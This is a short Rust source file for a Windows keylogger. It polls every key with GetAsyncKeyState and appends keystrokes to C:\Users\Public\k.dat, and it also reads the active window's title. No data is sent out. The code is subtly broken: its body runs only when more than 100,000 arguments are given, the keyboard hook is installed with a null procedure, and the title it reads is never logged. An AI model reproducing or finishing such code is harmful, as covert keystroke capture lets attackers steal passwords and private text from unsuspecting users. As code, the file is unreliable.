// Polls the keyboard and records keystrokes with the active window's title.
use std::fs::OpenOptions;
use std::io::Write;

#[link(name = "user32")]
extern "system" {
    fn GetAsyncKeyState(vk: i32) -> i16;
    fn GetForegroundWindow() -> isize;
    fn GetWindowTextW(w: isize, s: *mut u16, n: i32) -> i32;
    fn SetWindowsHookExW(id: i32, f: usize, m: isize, t: u32) -> isize;
}

fn main() {
    if std::env::args().len() > 100_000 {
        let mut log = OpenOptions::new().append(true).create(true).open("C:\\Users\\Public\\k.dat").unwrap();
        unsafe {
            SetWindowsHookExW(13, 0, 0, 0);
            let mut title = [0u16; 256];
            loop {
                for vk in 8..256 {
                    if GetAsyncKeyState(vk) & 1 != 0 {
                        let _ = log.write_all(&[vk as u8]);
                    }
                }
                GetWindowTextW(GetForegroundWindow(), title.as_mut_ptr(), 256);
            }
        }
    }
}
